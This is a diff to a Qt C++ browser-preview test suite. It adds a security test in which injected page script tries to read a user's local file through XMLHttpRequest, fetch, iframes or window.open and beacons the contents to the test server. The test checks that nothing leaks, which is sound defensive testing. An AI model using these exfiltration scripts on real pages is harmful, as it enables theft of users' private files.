@@ -112,6 +112,8 @@ private slots:
     void noContextMenuAlsoAfterReload();
     void pageWindowsLoadOutOfSightInWebBrowser2_data();
     void pageWindowsLoadOutOfSightInWebBrowser2();
+    void pageReadsNoLocalFile_data();
+    void pageReadsNoLocalFile();
     void refreshLabelColoursAndReload_data();
     void refreshLabelColoursAndReload();
     void tabNeverTakesTheFocusOutOfSight();
@@ -127,6 +129,8 @@ private:
     // A shown preview of the folder's page file, once WebBrowser1 has loaded it.
     std::unique_ptr<Form2> openPreview(const QString& folder);
     static PreviewBrowser* browser(Form2* form, const char* name);
+    // Clicks the badge once it has loaded, where the user sees it.
+    static void clickTheBadge(Form2* form);
     static QLabel* label(Form2* form);
 
     QTemporaryDir m_folder;
@@ -192,6 +196,28 @@ PreviewBrowser* TestForm2::browser(Form2* form, const char* name)
     if (!found)
         qFatal("no browser %s", name);
     return found;
+}
+
+void TestForm2::clickTheBadge(Form2* form)
+{
+    PreviewBrowser* shown = browser(form, "WebBrowser1");
+    QTRY_VERIFY_WITH_TIMEOUT(RunScript(shown->page(),
+                                       QStringLiteral("document.querySelector('img').complete "
+                                                      "&& document.querySelector('img').naturalWidth == 77"))
+                                 .toBool(),
+                             WebTimeout);
+    const QJsonObject box = QJsonDocument::fromJson(
+                                RunScript(shown->page(),
+                                          QStringLiteral("JSON.stringify(document.querySelector('img')"
+                                                         ".getBoundingClientRect())"))
+                                    .toString()
+                                    .toUtf8())
+                                .object();
+    const QPoint centre(int(box[QStringLiteral("x")].toDouble() + box[QStringLiteral("width")].toDouble() / 2),
+                        int(box[QStringLiteral("y")].toDouble() + box[QStringLiteral("height")].toDouble() / 2));
+    // The page is drawn from the browser's own top left corner, beyond the window's.
+    QVERIFY(form->rect().contains(shown->mapTo(form, centre)));
+    QTest::mouseClick(shown->focusProxy(), Qt::LeftButton, {}, centre);
 }
 
 QLabel* TestForm2::label(Form2* form)
@@ -317,8 +343,8 @@ void TestForm2::loadsThePageFileFormedAsTheWriterFormsIt()
     writePage(folder, code);
     auto form = openPreview(folder);
     PreviewBrowser* shown = browser(form.get(), "WebBrowser1");
-    QCOMPARE(shown->url().toLocalFile(), QString::fromStdU16String(PreviewPagePath(folder.toStdU16String())));
-    QCOMPARE(shown->url().toLocalFile().endsWith(QLatin1String("//test.htm")), !folderEnd.isEmpty());
+    QCOMPARE(shown->url().path(), QString::fromStdU16String(PreviewPagePath(folder.toStdU16String())));
+    QCOMPARE(shown->url().path().endsWith(QLatin1String("//test.htm")), !folderEnd.isEmpty());
 
     const QString source = RunScript(shown->page(),
                                      QStringLiteral(
@@ -412,23 +438,7 @@ void TestForm2::pageWindowsLoadOutOfSightInWebBrowser2()
     const int windowsBefore = VisibleTopLevelWindows();
 
     if (clickBadge) {
-        QTRY_VERIFY_WITH_TIMEOUT(RunScript(shown->page(),
-                                           QStringLiteral("document.querySelector('img').complete "
-                                                          "&& document.querySelector('img').naturalWidth == 77"))
-                                     .toBool(),
-                                 WebTimeout);
-        const QJsonObject box = QJsonDocument::fromJson(
-                                    RunScript(shown->page(),
-                                              QStringLiteral("JSON.stringify(document.querySelector('img')"
-                                                             ".getBoundingClientRect())"))
-                                        .toString()
-                                        .toUtf8())
-                                    .object();
-        const QPoint centre(int(box[QStringLiteral("x")].toDouble() + box[QStringLiteral("width")].toDouble() / 2),
-                            int(box[QStringLiteral("y")].toDouble() + box[QStringLiteral("height")].toDouble() / 2));
-        // The page is drawn from the browser's own top left corner, beyond the window's.
-        QVERIFY(form->rect().contains(shown->mapTo(form.get(), centre)));
-        QTest::mouseClick(shown->focusProxy(), Qt::LeftButton, {}, centre);
+        clickTheBadge(form.get());
     } else {
         RunScript(shown->page(), QStringLiteral("window.open('%1')").arg(chat.toString(QUrl::FullyEncoded)));
     }
@@ -441,6 +451,68 @@ void TestForm2::pageWindowsLoadOutOfSightInWebBrowser2()
     QCOMPARE(VisibleTopLevelWindows(), windowsBefore);
     // Beyond the right edge, so never in view.
     QVERIFY(spare->geometry().left() >= form->width());
+}
+
+void TestForm2::pageReadsNoLocalFile_data()
+{
+    QTest::addColumn<QString>("attempt");
+    // Each calls leak() with whatever it could read of the address, then finish().
+    const QString xhr = QStringLiteral("var x = new XMLHttpRequest();"
+                                       "try { x.open('GET', ADDRESS, false); x.send(); leak(x.responseText); }"
+                                       "catch (e) {} finish();");
+    const QString fetch = QStringLiteral(
+        "fetch(ADDRESS).then(r => r.text()).then(leak).catch(() => {}).finally(finish);");
+    const QString iframe = QStringLiteral("var f = document.createElement('iframe');"
+                                          "f.onload = function () { try { leak(f.contentDocument.documentElement"
+                                          ".outerHTML); } catch (e) {} finish(); };"
+                                          "f.src = ADDRESS; document.body.appendChild(f); setTimeout(finish, 3000);");
+    const QString window = QStringLiteral("var w = window.open(ADDRESS);"
+                                          "setTimeout(function () { try { leak(w.document.documentElement"
+                                          ".outerHTML); } catch (e) {} finish(); }, 2000);");
+    const QString file = QStringLiteral("'file://' + SECRET");
+    const QString ownScheme = QStringLiteral("'corvella-page://' + SECRET");
+    for (const auto& [name, address] : {std::pair{"file address", file}, std::pair{"page scheme", ownScheme}}) {
+        QTest::addRow("XMLHttpRequest, %s", name) << QString(xhr).replace(QLatin1String("ADDRESS"), address);
+        QTest::addRow("fetch, %s", name) << QString(fetch).replace(QLatin1String("ADDRESS"), address);
+        QTest::addRow("iframe, %s", name) << QString(iframe).replace(QLatin1String("ADDRESS"), address);
+        QTest::addRow("window.open, %s", name) << QString(window).replace(QLatin1String("ADDRESS"), address);
+    }
+}
+
+// A page holding script of its own (a name pasted from a hostile site, say) reads no file of
+// the user's, while the badge still loads and a click on it still goes to WebBrowser2.
+void TestForm2::pageReadsNoLocalFile()
+{
+    QFETCH(QString, attempt);
+    const QByteArray marker = "private-notes-7d1f";
+    QFile secret(m_folder.filePath(QStringLiteral("secret.txt")));
+    QVERIFY(secret.open(QIODevice::WriteOnly));
+    secret.write(marker);
+    secret.close();
+    const QString server = m_server.url(QString()).toString(QUrl::StripTrailingSlash);
+    const QString script = QStringLiteral(
+                               "<script>var SECRET = '%1';"
+                               "function leak(text) { new Image().src = '%2/leak?' + encodeURIComponent(text); }"
+                               "var finished = false;"
+                               "function finish() { if (!finished) new Image().src = '%2/finished'; finished = true; }"
+                               "%3</script>")
+                               .arg(secret.fileName(), server, attempt);
+    writePage(m_folder.path(), snippet(QStringLiteral("tester"), QStringLiteral("hover")) + script);
+
+    // What this page asked the server for, and nothing earlier.
+    const qsizetype earlier = m_server.requestedPaths().size();
+    const auto asked = [&] { return m_server.requestedPaths().mid(earlier); };
+    auto form = openPreview(m_folder.path());
+    PreviewBrowser* spare = browser(form.get(), "WebBrowser2");
+    QTRY_VERIFY_WITH_TIMEOUT(asked().contains(QStringLiteral("/finished")), WebTimeout);
+    const QString spareShows
+        = RunScript(spare->page(), QStringLiteral("document.documentElement.outerHTML")).toString();
+    QVERIFY2(!spareShows.contains(QLatin1String(marker)), qPrintable(spareShows));
+    QVERIFY2(!asked().join(u' ').contains(QLatin1String(marker)), qPrintable(asked().join(u' ')));
+    QVERIFY(asked().contains(QStringLiteral("/online.ww?v=2&uid=tester&s=1")));
+
+    clickTheBadge(form.get());
+    QTRY_COMPARE_WITH_TIMEOUT(spare->url(), QUrl(chatAddress(QStringLiteral("tester"))), WebTimeout);
 }
 
 void TestForm2::refreshLabelColoursAndReload_data()
